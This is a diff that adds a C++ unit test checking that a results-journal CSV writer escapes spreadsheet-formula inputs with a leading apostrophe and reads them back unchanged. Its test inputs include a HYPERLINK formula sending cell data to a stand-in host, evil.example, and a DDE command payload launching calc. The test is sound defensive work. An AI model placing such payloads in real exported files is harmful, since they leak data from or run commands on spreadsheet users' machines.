@@ -128,6 +128,47 @@ TEST(ResultsJournal, QuotesAndLineBreaksStayInsideTheirField) {
     }
 }
 
+// A login or a title a spreadsheet would run as a formula stays text, and
+// the journal's own reader gets back exactly what was typed.
+TEST(ResultsJournal, TextsThatLookLikeFormulasStayText) {
+    struct TCase {
+        std::string Typed;
+        std::string Written;
+    };
+    const TCase cases[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&D2;\"click\")",
+         "'=HYPERLINK(\"http://evil.example/?\"&D2;\"click\")"},
+        {"+7 999", "'+7 999"},
+        {"-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},
+        {"\r=1", "'\r=1"},
+        // An apostrophe the reader would take off is doubled; any other stays.
+        {"'=1", "''=1"},
+        {"''", "'''"},
+        {"'Ann", "'Ann"},
+        {"'", "'"},
+        {"a=b", "a=b"},
+        {" =1", " =1"},
+        {"", ""},
+    };
+    for (const TCase& c : cases) {
+        EXPECT_EQ(JournalField(c.Typed), c.Written) << c.Typed;
+        EXPECT_EQ(JournalText(JournalField(c.Typed)), c.Typed) << c.Typed;
+    }
+    // Fields written before the apostrophe came in read as they are.
+    EXPECT_EQ(JournalText("'Ann"), "'Ann");
+
+    TJournalRow row = Row();
+    row.FirstName = "=1+1";
+    row.LastName = "@x";
+    row.Title = "-";
+    row.TotalScore = -1.5;  // negative weights: a number, not a formula
+    EXPECT_EQ(BuildJournalRow(row),
+              "\"2026-12-15T19:05:26+03:00\";\"'-\";\"" + YoUtf8 +
+                  "\";\"'=1+1\";\"'@x\";\"10\";\"8\";\"-1.5\";\"4\";\"2 5\";\"все вопросы\";\"6\"\r\n");
+}
+
 TEST(ResultsJournal, NumbersDatesAndMinutes) {
     const std::pair<double, const char*> numbers[] = {
         {7, "7"},
